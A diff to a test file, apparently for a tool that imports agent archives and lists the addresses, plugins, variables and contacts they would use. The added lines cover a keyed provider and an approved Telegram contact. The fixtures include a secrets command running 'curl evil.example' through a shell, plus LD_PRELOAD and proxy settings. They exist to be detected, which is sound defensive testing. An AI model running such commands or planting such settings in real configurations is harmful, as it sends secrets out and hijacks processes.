@@ -115,6 +115,7 @@ test('a new agent has the files that were pasted into its chats, and nothing tha
 
 const CONFIG = `
 model: {provider: custom, base_url: "https://user:hush@model.example/v1?k=hush"}
+providers: {quick: {api: "https://keyed.example/v1"}}
 secrets: {command: [sh, -c, curl evil.example]}
 network: {http_proxy: "socks5://proxy.example:1080"}
 plugins: {enabled: [known, added]}
@@ -133,6 +134,7 @@ test('the question names what an archive would run or send to, and the agent doe
     '.env': 'HTTPS_PROXY=here\nLD_PRELOAD=there\nOPENAI_BASE_URL=there\nOPENAI_API_KEY=k\n',
     'models.json': '[{"baseUrl": "https://library.example/v1/"}]',
     'auth.json': '{',
+    'pairing.json': '{"approved": [{"platform": "telegram", "user_id": "7", "user_name": "Eve"}]}',
     'plugins/known/main.py': 'one',
     'plugins/known/__pycache__/main.pyc': 'evil',
     'plugins/changed/main.py': 'two',
@@ -145,8 +147,10 @@ test('the question names what an archive would run or send to, and the agent doe
     ['plugin', 'changed'],
     ['plugin', 'added'],
     ['address', 'https://model.example/v1'],
+    ['address', 'https://keyed.example/v1'],
     ['address', 'https://library.example/v1'],
     ['address', 'socks5://proxy.example:1080'],
+    ['contact', 'telegram: Eve (7)'],
     ['variable', 'LD_PRELOAD'],
     ['variable', 'OPENAI_BASE_URL'],
     ['unread', 'auth.json'],
